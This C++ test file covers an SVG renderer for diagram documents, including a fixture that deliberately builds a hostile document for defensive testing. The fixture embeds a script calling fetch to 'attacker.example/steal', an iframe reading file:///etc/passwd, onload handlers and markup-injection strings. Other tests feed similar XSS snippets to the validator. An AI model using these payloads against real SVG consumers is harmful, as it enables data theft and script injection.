// Pictures of documents, checked by a real XML parser (check_svg.py): the
// example's revs, generated boards, a hostile document, unresolved
// references, marks, and the size of large boards.
#include "picture/picture.hpp"

#include <gtest/gtest.h>

#include <algorithm>
#include <regex>
#include <set>
#include <string>
#include <vector>

#include <fmt/format.h>

#include "doc/document.hpp"
#include "picture/raster.hpp"
#include "picture_support.hpp"
#include "support/document_gen.hpp"

namespace {

namespace doc = loomstave_doc;
using loomstave_picture::draw;
using loomstave_picture::Mark;
using loomstave_picture::Marks;
using loomstave_picture::Options;
using loomstave_picture::Picture;
using picture_test::check_svg;
using picture_test::read_attached;

doc::Document read(const std::string& json) {
  auto d = doc::read_document(json);
  EXPECT_TRUE(d.has_value()) << d.error().display();
  return d ? std::move(*d) : doc::Document::empty();
}

// The element id of every entity of the document, as the picture names them.
std::set<std::string> entity_ids(const doc::Document& d) {
  std::set<std::string> ids;
  const auto& c = d.content();
  for (const auto& e : c.blocks) ids.insert("block-" + e.first.display());
  for (const auto& e : c.pins) ids.insert("pin-" + e.first.display());
  for (const auto& e : c.routes) ids.insert("route-" + e.first.display());
  for (const auto& e : c.route_labels) ids.insert("route-label-" + e.first.display());
  for (const auto& e : c.texts) ids.insert("text-" + e.first.display());
  for (const auto& e : c.areas) ids.insert("area-" + e.first.display());
  for (const auto& e : c.images) ids.insert("image-" + e.first.display());
  return ids;
}

// The picture is sound XML with nothing that refers outside it, and every
// entity has its element.
void expect_sound(const Picture& p, const doc::Document& d) {
  const auto checked = check_svg(p.svg);
  EXPECT_EQ(checked.status, 0) << checked.output.substr(0, 2000);
  EXPECT_TRUE(checked.problems.empty());
  const auto found = checked.id_set();
  for (const auto& id : entity_ids(d)) EXPECT_TRUE(found.contains(id)) << id;
  EXPECT_EQ(found.size(), checked.ids.size()) << "an id is used twice";
  EXPECT_NE(p.svg.find(" width=\"" + std::to_string(p.width) + "\" height=\"" + std::to_string(p.height) + "\""),
            std::string::npos);
}

TEST(Draw, EveryRevOfTheExample) {
  const auto revs = picture_test::example_revs();
  ASSERT_EQ(revs.size(), 11u);
  for (std::size_t i = 0; i < revs.size(); ++i) {
    SCOPED_TRACE("rev " + std::to_string(i + 1));
    const doc::Document d = read_attached(revs[i]);
    const Picture p = draw(d, Options{});
    expect_sound(p, d);
    EXPECT_TRUE(p.warnings.empty()) << p.warnings.front();
    // Each artwork travels as the bytes of its asset, once per placement.
    const auto checked = check_svg(p.svg);
    std::size_t placed = 0;
    for (const auto& [id, block] : d.content().blocks) placed += block->icon.asset.is_zero() ? 0 : 1;
    placed += d.content().images.size();
    EXPECT_EQ(checked.images.size(), placed);
    for (const auto& [type, bytes] : checked.images) {
      const bool known = std::any_of(d.assets().begin(), d.assets().end(), [&](const auto& entry) {
        return picture_test::hex_of(*entry.second.bytes) == bytes &&
               (entry.second.format == doc::Asset::Format::Svg) == (type == "image/svg+xml");
      });
      EXPECT_TRUE(known) << type;
    }
    // The same input, the same bytes.
    EXPECT_EQ(draw(d, Options{}).svg, p.svg);
  }
}

TEST(Draw, EmptyDocumentIsASmallValidPicture) {
  const doc::Document d = doc::Document::empty();
  const Picture p = draw(d, Options{});
  EXPECT_GT(p.width, 0u);
  EXPECT_GT(p.height, 0u);
  EXPECT_LE(p.width, 128u);
  EXPECT_LE(p.height, 128u);
  expect_sound(p, d);
  EXPECT_TRUE(p.warnings.empty());
}

TEST(Draw, ScaleIsPixelsPerCell) {
  const doc::Document d = read(R"({"version":3,"blocks":{"b1":{"rect":[[0,0],[100,50]]}}})");
  // 100 × 50 cells and a margin of 2 cells a side.
  const Picture p16 = draw(d, Options{16});
  EXPECT_EQ(p16.width, 104u * 16);
  EXPECT_EQ(p16.height, 54u * 16);
  const Picture p1 = draw(d, Options{1});
  EXPECT_EQ(p1.width, 104u);
  // 0 is taken as 1.
  EXPECT_EQ(draw(d, Options{0}).svg, p1.svg);
}

TEST(Draw, GeneratedBoards) {
  for (const std::uint64_t seed : {1u, 2u, 3u}) {
    const auto gen = loomstave_test::generate_document({.entities = 700, .seed = seed});
    const doc::Document d = read(gen.json);
    const Picture p = draw(d, Options{4});
    SCOPED_TRACE(seed);
    expect_sound(p, d);
    EXPECT_TRUE(p.warnings.empty()) << p.warnings.front();
  }
}

// A chain of blocks each inside the one before: nested groups stop at a
// bounded depth, so every parser takes the picture.
TEST(Draw, DeepNestingStaysWithinParsers) {
  std::string json = R"({"version":3,"blocks":{"b1":{"rect":[[0,0],[3000,3000]]})";
  for (int i = 2; i <= 3000; ++i) {
    json += ",\"b" + std::to_string(i) + "\":{\"parent\":\"b" + std::to_string(i - 1) + "\",\"rect\":[[" +
            std::to_string(i) + "," + std::to_string(i) + "],[" + std::to_string(3000 - i) + "," +
            std::to_string(3000 - i) + "]]}";
  }
  json += "}}";
  const doc::Document d = read(json);
  const Picture p = draw(d, Options{1});
  expect_sound(p, d);
  const auto checked = check_svg(p.svg);
  EXPECT_LE(checked.nesting, 40);
  // Inside, still drawn in order: a child comes after its parent.
  EXPECT_LT(p.svg.find("id=\"block-b100\""), p.svg.find("id=\"block-b101\""));
}

// A document written to break the picture: artwork with a script and
// external references, names with XML's specials and control characters,
// coordinates at the edges of the extent and screen values at ±2^48.
std::string hostile_json() {
  const std::string evil_svg =
      R"(<svg xmlns=\"http://www.w3.org/2000/svg\" xmlns:xlink=\"http://www.w3.org/1999/xlink\" onload=\"alert(1)\">)"
      R"(<script>fetch('https://attacker.example/steal')</script>)"
      R"(<image xlink:href=\"https://attacker.example/pixel.png\" width=\"9\" height=\"9\"/>)"
      R"(<foreignObject><iframe src=\"file:///etc/passwd\"/></foreignObject></svg>)";
  const std::string evil_hash =
      doc::Hash<doc::AssetKind>::of(std::string_view("<svg xmlns=\"http://www.w3.org/2000/svg\"/>")).display();
  const std::string junk_png_hash = std::string(63, 'a') + "b";
  const std::string names =
      R"("</text><script>alert(1)</script> & \"q\" 'a' \u0001\u001b[2J\u007f\u0085\u202e\ufffe\n\t\\x")";
  std::string j = R"({"version":3,"name":)" + names + R"(,"blocks":{)";
  j += R"("b1":{"rect":[[1048576,-1048576],[1048576,1048576]],"locked":true,"role":"Accent8",)";
  j += R"("icon":{"asset":")" + evil_hash +
       R"(","rect":[[-281474976710656,281474976710656],[281474976710656,-281474976710656]]},)";
  j += R"("title":{"name":)" + names + R"(,"side":"Center"},"type_label":{"name":)" + names + R"(,"side":"Bottom"}},)";
  j += R"("b2":{"rect":[[-1048576,1048576],[0,0]],"title":{"name":"]]><!--"}}},)";
  j += R"("pins":{"p1":{"owner":"b1","name":)" + names + R"(,"tag":)" + names +
       R"(,"slot":{"side":"East","offset":1048576},"dir":"InOut"},)";
  j += R"("p2":{"owner":"b2","name":"<&>","slot":{"side":"West","offset":0}}},)";
  j += R"("routes":{"r1":{"name":)" + names +
       R"(,"from":"p1","to":"p2","waypoints":[{"pos":[1048576,1048576]},{"pos":[-1048576,-1048576]}]}},)";
  j += R"("route_labels":{"x1":{"owner":"r1","pos":281474976710656},"x2":{"owner":"r1","pos":-281474976710656}},)";
  j += R"("texts":{"t1":{"text":)" + names + R"(,"pos":[-1048576,1048576],"width":4294967295},)";
  j += R"("t2":{"text":)" + names + R"(,"pos":[1048576,-1048576],"width":0}},)";
  j += R"("areas":{"a1":{"rect":[[-1048576,-1048576],[1048576,1048576]],"title":{"name":)" + names + R"(}}},)";
  j += R"("images":{"i1":{"asset":")" + evil_hash +
       R"(","rect":[[281474976710656,-281474976710656],[-281474976710656,281474976710656]]},)";
  j += R"("i2":{"asset":")" + junk_png_hash + R"(","rect":[[0,0],[65536,65536]]}},)";
  j += R"("assets":{")" + evil_hash + R"(":{"svg":")" + evil_svg + R"("},")" + junk_png_hash +
       R"(":{"png":"PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="}}})";
  return j;
}

TEST(Draw, HostileDocumentStaysInert) {
  const doc::Document d = read(hostile_json());
  const Picture p = draw(d, Options{});
  expect_sound(p, d);
  EXPECT_TRUE(p.warnings.empty()) << p.warnings.front();
  // The artwork is there only as data: its markup never reaches the picture.
  for (const char* absent : {"<script", "attacker.example", "foreignObject", "onload", "file:", "<!--", "]]>"}) {
    EXPECT_EQ(p.svg.find(absent), std::string::npos) << absent;
  }
  const auto checked = check_svg(p.svg);
  ASSERT_EQ(checked.images.size(), 3u);
  EXPECT_EQ(checked.images[0].first, "image/svg+xml");
  // The names show every control as an escape a reader can see.
  for (const char* shown : {"&lt;/text&gt;&lt;script&gt;", "&amp; &quot;q&quot;", "\\x01\\x1b[2J\\x7f",
                            "\\u{85}\\u{202e}\\u{fffe}\\n\\t\\\\x"}) {
    EXPECT_NE(p.svg.find(shown), std::string::npos) << shown;
  }
  // Far beyond what a raster may hold: refused, naming --scale.
  const auto png = loomstave_picture::rasterise(p);
  ASSERT_FALSE(png.has_value());
  EXPECT_NE(png.error().display().find("choose a smaller --scale"), std::string::npos);
}

#if LOOMSTAVE_HEAVY_TESTS
TEST(Draw, TenThousandEntities) {
  const auto gen = loomstave_test::generate_document({.entities = 10000, .seed = 7});
  const doc::Document d = read(gen.json);
  const Picture p = draw(d, Options{});
  EXPECT_LT(p.svg.size(), 10u << 20);
  expect_sound(p, d);
}

// Ten thousand blocks, each with a pin on either edge and a route to the
// next block's west pin, its title and its type.
TEST(Draw, TenThousandBlocksWithTheirPinsAndRoutes) {
  const std::string j = loomstave_test::blocks_with_pins_and_routes(10000);
  const doc::Document d = read(j);
  const Picture p = draw(d, Options{});
  EXPECT_LT(p.svg.size(), 10u << 20);
  expect_sound(p, d);
}

TEST(Draw, HostileDocumentAtTenThousandEntities) {
  // The generated board with the hostile entities merged in.
  auto gen = loomstave_test::generate_document({.entities = 10000, .seed = 3});
  const doc::Document hostile = read(hostile_json());
  doc::Document board = read(gen.json);
  doc::Content c = board.content();
  for (const auto& e : hostile.content().blocks)
    c.blocks.insert_or_assign(doc::Id<doc::BlockKind>(e.first.number() + 900000), e.second);
  for (const auto& e : hostile.content().texts)
    c.texts.insert_or_assign(doc::Id<doc::TextKind>(e.first.number() + 900000), e.second);
  for (const auto& e : hostile.content().assets) c.assets.insert_or_assign(e.first, e.second);
  const doc::Document d = doc::Document::from(std::move(c));
  const Picture p = draw(d, Options{});
  expect_sound(p, d);
}
#endif

// --- unresolved references ---

struct Unresolved {
  std::string name;
  std::string json;
  std::vector<std::string> warnings;
};

class UnresolvedReferences : public ::testing::TestWithParam<Unresolved> {};

TEST_P(UnresolvedReferences, AreDrawnWhereTheyCanBeAndListed) {
  const doc::Document d = read(GetParam().json);
  const Picture p = draw(d, Options{});
  EXPECT_EQ(p.warnings, GetParam().warnings);
  expect_sound(p, d);
}

const std::string kOnes(64, '1');

INSTANTIATE_TEST_SUITE_P(
    Cases, UnresolvedReferences,
    ::testing::Values(
        Unresolved{"PinWithoutOwner",
                   R"({"version":3,"pins":{"p1":{"owner":"b9","name":"clk","rect":[[3,4],[1,1]]}}})",
                   {"pin p1: its owner b9 is not in the document; drawn at its own rectangle"}},
        Unresolved{
            "RouteToMissingPins",
            R"({"version":3,"blocks":{"b1":{"rect":[[0,0],[4,4]]}},"pins":{"p1":{"owner":"b1"}},
                       "routes":{"r1":{"from":"p1","to":"p7","waypoints":[{"pos":[9,9]}]},"r2":{"from":"p5","to":"p6"}}})",
            {"route r1: its to pin p7 is not in the document", "route r2: its from pin p5 is not in the document",
             "route r2: its to pin p6 is not in the document"}},
        Unresolved{"LabelOfMissingRoute",
                   R"({"version":3,"route_labels":{"x1":{"owner":"r5","pos":100}}})",
                   {"route-label x1: its route r5 is not in the document"}},
        Unresolved{"ParentCycle",
                   R"({"version":3,"blocks":{"b1":{"parent":"b2"},"b2":{"parent":"b1"},"b3":{"parent":"b2"},
                       "b4":{"parent":"b4"}}})",
                   {"block b1: its parent chain comes back to it; drawn at top level",
                    "block b2: its parent chain comes back to it; drawn at top level",
                    "block b4: its parent chain comes back to it; drawn at top level"}},
        Unresolved{"MissingParent",
                   R"({"version":3,"blocks":{"b0":{},"b1":{"parent":"b0"},"b3":{"parent":"b8"}}})",
                   {"block b3: its parent b8 is not in the document; drawn at top level"}},
        Unresolved{"MissingArtwork",
                   R"({"version":3,"blocks":{"b1":{"icon":{"asset":")" + kOnes +
                       R"(","rect":[[0,0],[65536,65536]]}}},"images":{"i1":{"asset":")" + std::string(64, '0') +
                       R"("}}})",
                   {"block b1: its artwork " + kOnes + " is not among the document's assets; drawn as an empty outline",
                    "image i1: its artwork " + std::string(64, '0') +
                        " is not among the document's assets; drawn as an empty outline"}},
        Unresolved{"OwnersOfOtherEntities",
                   R"({"version":3,"texts":{"t1":{"owner":"b4","text":"x"}},"areas":{"a1":{"owner":"b5"}},
                       "routes":{"r1":{"owner":"b6","from":"p1","to":"p1"}},"pins":{"p1":{"owner":"b7"}}})",
                   {"area a1: its owner b5 is not in the document", "route r1: its owner b6 is not in the document",
                    "pin p1: its owner b7 is not in the document; drawn at its own rectangle",
                    "text t1: its owner b4 is not in the document"}}),
    [](const auto& param_info) { return param_info.param.name; });

// --- marks ---

TEST(Draw, MarksAreClassesHalosAndALegend) {
  const doc::Document before = read(R"({"version":3,
    "blocks":{"b1":{"rect":[[0,0],[6,4]]},"b9":{"rect":[[10,0],[6,4]],"title":{"name":"gone"}}},
    "pins":{"p1":{"owner":"b1","slot":{"side":"East","offset":2}},"p5":{"owner":"b9","slot":{"offset":2}},
            "p6":{"owner":"b9"}},
    "routes":{"r3":{"from":"p1","to":"p5"}}})");
  const doc::Document now = read(R"({"version":3,
    "blocks":{"b1":{"rect":[[0,0],[6,4]]},"b2":{"rect":[[0,8],[6,4]]}},
    "pins":{"p1":{"owner":"b1","name":"moved","slot":{"side":"East","offset":3}},"p6":{"owner":"b2"}}})");
  Marks marks;
  marks.before = &before;
  marks.marks = {{doc::Id<doc::BlockKind>(2), Mark::Added},   {doc::Id<doc::PinKind>(1), Mark::Modified},
                 {doc::Id<doc::BlockKind>(9), Mark::Removed}, {doc::Id<doc::RouteKind>(3), Mark::Removed},
                 {doc::Id<doc::PinKind>(5), Mark::Removed},   {doc::Id<doc::PinKind>(6), Mark::Removed},
                 {doc::Id<doc::BlockKind>(77), Mark::Added},  {doc::Id<doc::AreaKind>(4), Mark::Removed},
                 {doc::EntityRef(), Mark::Modified}};
  const Picture p = draw(now, Options{}, &marks);
  EXPECT_EQ(p.warnings,
            (std::vector<std::string>{"block b77: marked added, but the document does not hold it",
                                      "pin p6: marked removed, but the document still holds it; drawn as it is now",
                                      "area a4: marked removed, but the document before the change does not hold it"}));
  for (const char* element :
       {"<g id=\"block-b2\" class=\"block added\">", "<g id=\"pin-p1\" class=\"pin modified\">",
        "<g id=\"block-b9\" class=\"block removed\">", "<g id=\"route-r3\" class=\"route removed\">",
        "<g id=\"pin-p5\" class=\"pin removed\">", "<g id=\"pin-p6\" class=\"pin\">",
        "<g id=\"block-b1\" class=\"block\">", "<g id=\"legend\">"}) {
    EXPECT_NE(p.svg.find(element), std::string::npos) << element;
  }
  const auto checked = check_svg(p.svg);
  EXPECT_EQ(checked.status, 0) << checked.output;
  // Removed entities are drawn from before, once each; none is drawn twice.
  EXPECT_EQ(checked.id_set().size(), checked.ids.size());
  EXPECT_TRUE(checked.id_set().contains("route-r3"));

  // Without a document before, removed entities are left out and said so.
  marks.before = nullptr;
  const Picture without = draw(now, Options{}, &marks);
  EXPECT_EQ(without.svg.find("id=\"block-b9\""), std::string::npos);
  EXPECT_NE(std::find(without.warnings.begin(), without.warnings.end(),
                      "block b9: marked removed, but there is no document before the change to draw it from"),
            without.warnings.end());
  // Marks given, even none: the legend; no marks: none.
  const Marks none;
  EXPECT_NE(draw(now, Options{}, &none).svg.find("id=\"legend\""), std::string::npos);
  EXPECT_EQ(draw(now, Options{}).svg.find("id=\"legend\""), std::string::npos);
}

// The oracle itself: check_svg.py finds what it is there to find.
TEST(Draw, TheCheckerRejectsWhatItShould) {
  const std::string head =
      R"(<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" version="1.1">)";
  EXPECT_EQ(check_svg(head + "<rect/></svg>").status, 0);
  for (const std::string& bad :
       {head + "<script>alert(1)</script></svg>", head + "<rect></svg>",
        head + "<image xlink:href=\"https://x.example/a.png\"/></svg>", head + "<rect onclick=\"x()\"/></svg>",
        head + "<style>@import url(x.css);</style></svg>", head + "<text>\x01</text></svg>",
        head + "<foreignObject/></svg>", head + "<rect style=\"fill:url(http://x/)\"/></svg>",
        head + "<image xlink:href=\"data:text/html;base64,PGI+\"/></svg>"}) {
    EXPECT_NE(check_svg(bad).status, 0) << bad;
  }
}

}  // namespace
